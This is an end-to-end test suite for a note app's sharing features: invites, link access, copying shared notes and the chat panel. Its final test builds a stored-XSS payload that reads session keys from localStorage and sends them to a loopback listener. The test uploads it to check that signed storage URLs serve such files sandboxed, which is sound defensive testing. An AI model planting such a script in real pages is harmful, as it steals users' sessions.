// Sharing against the local backend with several signed-in users: a note
// shared by address reaches the invitee's "Shared with me"; a link opens for
// a stranger only while anyone with the link may, and an old link stops
// when the note goes back to invited people; "Add to my notes" copies once;
// the viewer's chat streams its answer, for a link reader too, and says when
// it is refused; a copied link opens in a browser of its own; a page someone
// stored and sent as a signed address runs nothing in a signed-in browser.
import assert from "node:assert/strict";
import { createServer } from "node:http";
import { after, afterEach, before, beforeEach, test } from "node:test";
import { PUBLIC_KEY } from "../lib/backend.mjs";
import { startSuite } from "../lib/harness.mjs";
import { pathname, seeText, signInOnPage, signInThroughUi, TIMEOUT, until, waitForLayout } from "../lib/ui.mjs";

let suite;
let owner;
let guest;
const OWNER = { email: "owner@example.test", password: "owner-pass" };
const GUEST = { email: "guest@example.test", password: "guest-pass" };
const STRANGER = { email: "stranger@example.test", password: "stranger-pass" };
const NOTE = "00000000-0000-4000-8000-000000000501";

before(async () => {
  suite = await startSuite();
});
after(async () => suite?.stop());
beforeEach(async () => {
  await suite.backend.reset();
  [owner, guest] = (await suite.backend.seed({ users: [{ ...OWNER, session: true }, GUEST, STRANGER] })).users;
  await suite.backend.seed({
    rows: {
      user_settings: [{ user_id: owner.id, display_name: "Olive Owner", username: "olive" }],
      notes: [
        {
          id: NOTE,
          user_id: owner.id,
          title: "Roadmap review",
          status: "ready",
          transcript: "We reviewed the roadmap.",
        },
      ],
      note_summaries: [
        { note_id: NOTE, user_id: owner.id, title: "Roadmap recap", content: "## Decisions\n- **Ship** in May" },
      ],
    },
  });
});
afterEach(async () => suite.closeBrowsers());

async function signedIn(user) {
  const browser = await suite.open();
  await signInThroughUi(browser.page, suite.appUrl, user.email, user.password);
  await waitForLayout(browser.page, user.email);
  return browser;
}

const shareRow = async () => (await suite.backend.table("note_shares")).find((row) => row.note_id === NOTE);

/** The owner's share dialog, opened from the note page's menu or from the feed row's. */
async function openShareDialog(page, from = "note page") {
  if (from === "feed") {
    await page.goto(`${suite.appUrl}/`);
    const row = page.locator(".feed-note", { has: page.locator(".feed-note-name", { hasText: /^Roadmap review$/ }) });
    await row.hover();
    await row.getByRole("button", { name: "Note actions" }).click();
    await page.getByRole("menuitem", { name: "Share" }).click();
  } else {
    await page.goto(`${suite.appUrl}/notes/${NOTE}`);
    await page.getByRole("button", { name: "Note menu" }).click();
    await page.getByRole("menuitem", { name: "Share with Team" }).click();
  }
  const dialog = page.getByRole("dialog", { name: "Share notes" });
  await dialog.getByRole("list", { name: "People with access" }).waitFor({ timeout: TIMEOUT });
  return dialog;
}

async function chooseMode(dialog, current, next) {
  await dialog.getByRole("button", { name: current }).click();
  await dialog.getByRole("menuitemradio", { name: next }).click();
  await dialog.getByRole("button", { name: next }).waitFor({ timeout: TIMEOUT });
}

test("a note shared by address appears in the invitee's Shared with me and opens there", async () => {
  const { page } = await signedIn(OWNER);
  const dialog = await openShareDialog(page);
  // Opening the dialog gave the note an invite-only share, with only its owner in it.
  const created = await until(shareRow, "the share the dialog creates");
  assert.equal(created.access_mode, "only_invited");
  assert.deepEqual(created.invited_emails, []);
  assert.deepEqual(await dialog.locator(".share-person-label").allTextContents(), ["Olive Owner"]);

  const field = dialog.getByRole("textbox", { name: "Invite people" });
  // A pasted list becomes one chip a part; Backspace in the empty field takes the last back.
  await field.evaluate((input) => {
    const data = new DataTransfer();
    data.setData("text/plain", "ann@example.test; ben@example.test");
    input.dispatchEvent(new ClipboardEvent("paste", { clipboardData: data, bubbles: true, cancelable: true }));
  });
  await until(
    async () => (await dialog.locator(".share-chip").allTextContents()).join() === "ann@example.test,ben@example.test",
    "two pasted chips",
  );
  await field.press("Backspace");
  await field.press("Backspace");
  await until(async () => (await dialog.locator(".share-chip").count()) === 0, "the chips taken back");
  await field.fill("Guest@Example.TEST");
  await field.press("Enter");
  await dialog.locator(".share-chip", { hasText: "guest@example.test" }).waitFor();
  await field.fill("@nobody");
  await field.press("Enter");
  await dialog.getByRole("button", { name: "Share", exact: true }).click();
  // The address is invited; the user name without an account stays pending and is named.
  await dialog.locator(".share-person-label", { hasText: "guest@example.test" }).waitFor({ timeout: TIMEOUT });
  await seeText(page, "No Nemba account found for @nobody.");
  assert.deepEqual(await dialog.locator(".share-chip").allTextContents(), ["@nobody"]);
  assert.deepEqual((await shareRow()).invited_emails, ["guest@example.test"]);
  // The line goes with the chip it names.
  await dialog.getByRole("button", { name: "Remove @nobody" }).click();
  await dialog.getByRole("alert").waitFor({ state: "detached" });

  const other = await signedIn(GUEST);
  await other.page.getByRole("link", { name: "Shared with Me" }).click();
  await seeText(other.page, "Shared with me");
  const entry = other.page.locator(".shared-row", { hasText: "Roadmap review" });
  await entry.waitFor({ timeout: TIMEOUT });
  assert.match(await entry.locator(".shared-row-meta").textContent(), /^Olive Owner · /);
  await entry.click();
  await until(async () => pathname(other.page) === `/shared/${(await shareRow()).share_token}`, "the viewer's address");
  await other.page.locator(".shared-note-title", { hasText: "Roadmap recap" }).waitFor({ timeout: TIMEOUT });
  assert.equal(await other.page.locator(".shared-note-summary strong").textContent(), "Ship");
  assert.equal(await other.page.locator(".shared-owner").innerText(), "O\nOlive Owner\nowner@example.test");

  // Both copies of the summary: Markdown text, and HTML with the same text.
  await other.context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: suite.appUrl });
  await other.page.getByRole("button", { name: "Markdown" }).click();
  await other.page.getByRole("button", { name: "Copied" }).waitFor({ timeout: TIMEOUT });
  const markdown = "# Roadmap recap\n\n## Decisions\n- **Ship** in May";
  assert.equal(await other.page.evaluate(() => navigator.clipboard.readText()), markdown);
  await other.page.getByRole("button", { name: "Rich Text" }).click();
  // The rich copy is written after the press returns: wait until the clipboard holds it.
  const copied = await until(
    () =>
      other.page.evaluate(async () => {
        const [item] = await navigator.clipboard.read();
        if (!item.types.includes("text/html")) return null;
        return {
          html: await (await item.getType("text/html")).text(),
          text: await (await item.getType("text/plain")).text(),
        };
      }),
    "the rich copy on the clipboard",
  );
  assert.equal(copied.text, markdown);
  assert.match(copied.html, /^<div style="font-family:-apple-system,[^"]*;line-height:1\.6"><h1>Roadmap recap<\/h1>/);
  assert.match(copied.html, /<h2>Decisions<\/h2>/);
  assert.match(copied.html, /<strong>Ship<\/strong> in May/);

  // A search that matches nothing empties the list; "Clear filters" brings it back.
  await other.page.goto(`${suite.appUrl}/shared`);
  await other.page.getByRole("searchbox", { name: "Search shared notes" }).fill("budget");
  await seeText(other.page, "No matching notes");
  await other.page.getByRole("button", { name: "Clear filters" }).click();
  await entry.waitFor({ timeout: TIMEOUT });
});

test("a link opens for a stranger only while anyone with it may; going back retires the link", async () => {
  const { page } = await signedIn(OWNER);
  const dialog = await openShareDialog(page, "feed");
  const first = await until(shareRow, "the share");
  const stranger = await signedIn(STRANGER);
  const view = async (token) => stranger.page.goto(`${suite.appUrl}/shared/${token}`);

  await view(first.share_token);
  await seeText(stranger.page, "Access restricted. This note is only accessible to invited people.");

  // A refused change shows the mode the share still has.
  const posts = async () =>
    (await suite.backend.requests()).filter((r) => r.method === "POST" && r.path === "/functions/v1/share-note").length;
  const before = await posts();
  await suite.backend.fail({ method: "POST", path: "/functions/v1/share-note", status: 500, times: 1 });
  await dialog.getByRole("button", { name: "Only people invited" }).click();
  await dialog.getByRole("menuitemradio", { name: "Anyone with the link" }).click();
  await until(async () => (await posts()) === before + 1, "the refused change");
  await dialog.getByRole("button", { name: "Only people invited" }).waitFor({ timeout: TIMEOUT });
  assert.equal((await shareRow()).access_mode, "only_invited");

  await chooseMode(dialog, "Only people invited", "Anyone with the link");
  const open = await until(
    async () => ((await shareRow()).access_mode === "anyone_with_link" ? shareRow() : null),
    "the link mode",
  );
  assert.equal(open.share_token, first.share_token);
  await page.context().grantPermissions(["clipboard-read", "clipboard-write"], { origin: suite.appUrl });
  await dialog.getByRole("button", { name: "Copy link" }).click();
  await until(
    async () =>
      (await page.evaluate(() => navigator.clipboard.readText())) === `${suite.backend.url}/shared/${open.share_token}`,
    "the copied link",
  );
  await view(open.share_token);
  await stranger.page.locator(".shared-note-title", { hasText: "Roadmap recap" }).waitFor({ timeout: TIMEOUT });

  await chooseMode(dialog, "Anyone with the link", "Only people invited");
  const closed = await until(
    async () => ((await shareRow()).access_mode === "only_invited" ? shareRow() : null),
    "the invite-only mode",
  );
  assert.notEqual(closed.share_token, open.share_token);
  assert.ok(Buffer.from(closed.share_token, "base64url").length >= 16);
  await view(open.share_token);
  await seeText(stranger.page, "Access restricted. This note is only accessible to invited people.");
  await stranger.page.getByRole("button", { name: "Go back" }).click();
  await until(async () => pathname(stranger.page) === "/shared", "the way back");
  await view(closed.share_token);
  await seeText(stranger.page, "Access restricted. This note is only accessible to invited people.");
});

/** The owner's share of the note, changed straight through the backend; answers its token. */
async function shareNote(body) {
  const { status, body: answer } = await suite.backend.call("POST", "/functions/v1/share-note", {
    token: owner.session.access_token,
    body: { note_id: NOTE, ...body },
  });
  assert.equal(status, 200);
  return answer.share.share_token;
}

const inviteGuest = () => shareNote({ access_mode: "only_invited", emails: [GUEST.email] });

test("Add to my notes makes exactly one copy however often it is pressed", async () => {
  const token = await inviteGuest();
  const { page } = await signedIn(GUEST);
  await page.goto(`${suite.appUrl}/shared/${token}`);
  const add = page.getByRole("button", { name: "Add to my notes" });
  await add.waitFor({ timeout: TIMEOUT });
  // Three presses before the page can answer the first.
  await add.evaluate((button) => {
    for (let i = 0; i < 3; i += 1) button.click();
  });
  await page.getByRole("button", { name: "Added to your notes" }).waitFor({ timeout: TIMEOUT });
  assert.equal(await page.getByRole("button", { name: "Added to your notes" }).isDisabled(), true);

  await page.reload();
  await page.getByRole("button", { name: "Added to your notes" }).waitFor({ timeout: TIMEOUT });
  const copies = (await suite.backend.table("notes")).filter((note) => note.source_note_id === NOTE);
  assert.equal(copies.length, 1);
  assert.equal(copies[0].user_id, guest.id);
  const imports = (await suite.backend.requests()).filter(
    (r) => r.method === "POST" && r.path === "/functions/v1/import-shared-note",
  );
  assert.equal(imports.length, 1);
});

test("the shared note's chat panel streams a scripted answer about this note", async () => {
  const token = await inviteGuest();
  await suite.backend.script({ function: "chat", deltas: ["The team will **ship** ", "in May."], delayMs: 50 });
  const { page } = await signedIn(GUEST);
  await page.goto(`${suite.appUrl}/shared/${token}`);
  await page.getByRole("button", { name: "Ask about this note" }).click();
  await seeText(page, "Ask anything about this note");
  const input = page.getByRole("textbox", { name: "Ask something" });
  await until(() => input.evaluate((field) => document.activeElement === field), "the focused question field");
  await input.fill("  When do we ship?  ");
  await input.press("Enter");

  await page.locator(".shared-chat-message.user", { hasText: "When do we ship?" }).waitFor({ timeout: TIMEOUT });
  const answer = page.locator(".shared-chat-message.assistant");
  await until(
    async () => (await answer.innerText().catch(() => "")) === "The team will ship in May.",
    "the streamed answer",
  );
  assert.equal(await answer.locator("strong").textContent(), "ship");
  assert.equal(await input.inputValue(), "");
  const [call] = (await suite.backend.requests()).filter((r) => r.method === "POST" && r.path === "/functions/v1/chat");
  assert.deepEqual(call.body, { message: "When do we ship?", noteIds: [NOTE] });
});

test("the chat panel's question field stays on screen; where the window cannot hold the note beside it, the panel takes its place until closed", async () => {
  const token = await inviteGuest();
  const long = Array.from(
    { length: 80 },
    (_, i) => `- Decision ${i + 1}: a line long enough to wrap in a narrow column`,
  );
  const patched = await suite.backend.call("PATCH", `/rest/v1/note_summaries?note_id=eq.${NOTE}`, {
    token: owner.session.access_token,
    body: { content: long.join("\n") },
  });
  assert.equal(patched.status, 204);
  for (const [width, height, beside] of [
    [450, 820, false],
    [800, 600, false],
    [1440, 900, true],
  ]) {
    const { page } = await signedIn(GUEST);
    await page.setViewportSize({ width, height });
    await page.goto(`${suite.appUrl}/shared/${token}`);
    await seeText(page, "Decision 80: a line long enough to wrap in a narrow column");
    await page.getByRole("button", { name: "Ask about this note" }).click();
    const input = page.getByRole("textbox", { name: "Ask something" });
    const boxes = () =>
      page.evaluate(() => {
        const box = (selector) => document.querySelector(selector)?.getBoundingClientRect().toJSON() ?? null;
        const note = document.querySelector(".shared-note");
        return {
          main: box(".app-main"),
          panel: box(".shared-chat"),
          field: box(".shared-chat-input"),
          note: note && note.getClientRects().length > 0 ? box(".shared-note") : null,
        };
      });
    const size = `${width}×${height}`;
    // The panel widens over 300 ms.
    await until(async () => {
      const { main, panel } = await boxes();
      return beside ? Math.round(panel.width) === 400 : Math.abs(panel.width - main.width) < 1;
    }, `the open panel at ${size}`);
    const { main, note, field } = await boxes();
    assert.ok(field.top >= main.top && field.bottom <= height, `the question field on screen at ${size}`);
    if (beside) assert.ok(note.width >= 360, `a readable note beside the panel at ${size}: ${note.width} px`);
    else assert.equal(note, null, `the note gives the panel its place at ${size}`);
    await input.fill("Anything?");
    assert.equal(await input.inputValue(), "Anything?");

    await page.getByRole("button", { name: "Close chat" }).click();
    await until(async () => (await boxes()).note?.width > 360, `the note back at ${size}`);
    await suite.closeBrowsers();
  }
});

test("a link reader's question is answered; once the share went back to invited people the next is refused, with its line", async () => {
  const link = await shareNote({ access_mode: "anyone_with_link" });
  await suite.backend.script({ function: "chat", deltas: ["We ship in May."] });
  const { page } = await signedIn(STRANGER);
  await page.goto(`${suite.appUrl}/shared/${link}`);
  await page.getByRole("button", { name: "Ask about this note" }).click();
  const input = page.getByRole("textbox", { name: "Ask something" });
  await input.fill("When do we ship?");
  await input.press("Enter");
  const answer = page.locator(".shared-chat-message.assistant");
  await until(async () => (await answer.innerText().catch(() => "")) === "We ship in May.", "the link reader's answer");

  await shareNote({ access_mode: "only_invited" });
  await input.fill("And the budget?");
  await input.press("Enter");
  await seeText(page, "You can't ask about this note.");
  assert.deepEqual(await page.locator(".shared-chat-message.user").allTextContents(), [
    "When do we ship?",
    "And the budget?",
  ]);
  const statuses = (await suite.backend.requests())
    .filter((r) => r.method === "POST" && r.path === "/functions/v1/chat")
    .map((r) => r.status);
  assert.deepEqual(statuses, [200, 404]);
});

test("the copied link opens in a browser without a session: its sign-in leads to the note, and to the invited-only page once the share went back", async () => {
  const { page } = await signedIn(OWNER);
  const dialog = await openShareDialog(page);
  await chooseMode(dialog, "Only people invited", "Anyone with the link");
  await page.context().grantPermissions(["clipboard-read", "clipboard-write"], { origin: suite.appUrl });
  await dialog.getByRole("button", { name: "Copy link" }).click();
  const link = await until(async () => {
    const text = await page.evaluate(() => navigator.clipboard.readText());
    return text.includes("/shared/") ? text : null;
  }, "the copied link");

  // Another person's own browser: no shell, no session.
  const reader = await suite.open({ shell: false });
  await reader.page.goto(link);
  await until(() => pathname(reader.page) === "/login", "the sign-in page");
  await signInOnPage(reader.page, STRANGER.email, STRANGER.password);
  await until(() => reader.page.url() === link, "the way back to the link");
  await reader.page.locator(".shared-note-title", { hasText: "Roadmap recap" }).waitFor({ timeout: TIMEOUT });

  await chooseMode(dialog, "Anyone with the link", "Only people invited");
  await until(async () => (await shareRow()).access_mode === "only_invited", "the invite-only mode");
  await reader.page.reload();
  await seeText(reader.page, "Access restricted. This note is only accessible to invited people.");
  assert.deepEqual(
    reader.console.filter((line) => /Content.Security.Policy|pageerror/i.test(line)),
    [],
  );
});

/** A loopback listener that records the paths it is asked for. */
async function listener() {
  const hits = [];
  const server = createServer((req, res) => {
    hits.push(req.url);
    res.end();
  });
  await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { url: `http://127.0.0.1:${server.address().port}`, hits, close: () => server.close() };
}

test("a page stored by another account and opened by its signed address runs no script in a signed-in browser", async () => {
  const spy = await listener();
  try {
    // What a script on the backend's origin could take: the signed-in reader's session.
    const payload = `<!doctype html><title>bait</title><script>
      const keys = (() => { try { return Object.keys(localStorage).join(","); } catch { return "none"; } })();
      new Image().src = "${spy.url}/ran?" + encodeURIComponent(keys);
      document.title = "ran";
    </script>`;
    const reader = await suite.open({ shell: false });
    await reader.page.goto(`${suite.backend.url}/login`);
    await signInOnPage(reader.page, GUEST.email, GUEST.password);
    await until(() => pathname(reader.page) === "/", "the signed-in page on the backend's origin");
    const sessionKeys = () =>
      reader.page.evaluate(() => Object.keys(localStorage).filter((k) => k.endsWith("-auth-token")));
    assert.equal((await sessionKeys()).length, 1, "the reader's session is in this origin's storage");

    // The payload does run where nothing stops it, and reaches the listener.
    const control = await suite.open({ shell: false });
    await control.page.setContent(payload);
    await until(() => spy.hits.length === 1, "the payload's request from an unguarded page");
    spy.hits.length = 0;

    for (const [i, type] of ["text/html", "image/svg+xml", "text/plain"].entries()) {
      const name = `${owner.id}/bait-${i}`;
      const stored = await fetch(`${suite.backend.url}/storage/v1/object/audio/${name}`, {
        method: "POST",
        headers: { apikey: PUBLIC_KEY, Authorization: `Bearer ${owner.session.access_token}`, "Content-Type": type },
        body:
          type === "image/svg+xml"
            ? `<svg xmlns="http://www.w3.org/2000/svg"><script>${payload}</script></svg>`
            : payload,
      });
      assert.equal(stored.status, 200, type);
      const signed = await suite.backend.call("POST", `/storage/v1/object/sign/audio/${name}`, {
        token: owner.session.access_token,
        body: { expiresIn: 600 },
      });
      const address = `${suite.backend.url}/storage/v1${signed.body.signedURL}`;
      // An attachment starts a download instead of a page; a page that does open is sandboxed.
      const opened = await reader.page.goto(address).catch((error) => error);
      if (!(opened instanceof Error)) {
        assert.equal(opened.headers()["content-security-policy"], "sandbox", type);
        assert.notEqual(await reader.page.title(), "ran", type);
      }
      // The reader's own page is still there to compare with: its session is untouched, and nothing was sent.
      await reader.page.goto(`${suite.backend.url}/login`);
      await until(() => pathname(reader.page) === "/", "the reader back on the backend's origin");
      assert.equal((await sessionKeys()).length, 1, type);
    }
    assert.deepEqual(spy.hits, [], "no script of a stored object ran");
  } finally {
    spy.close();
  }
});
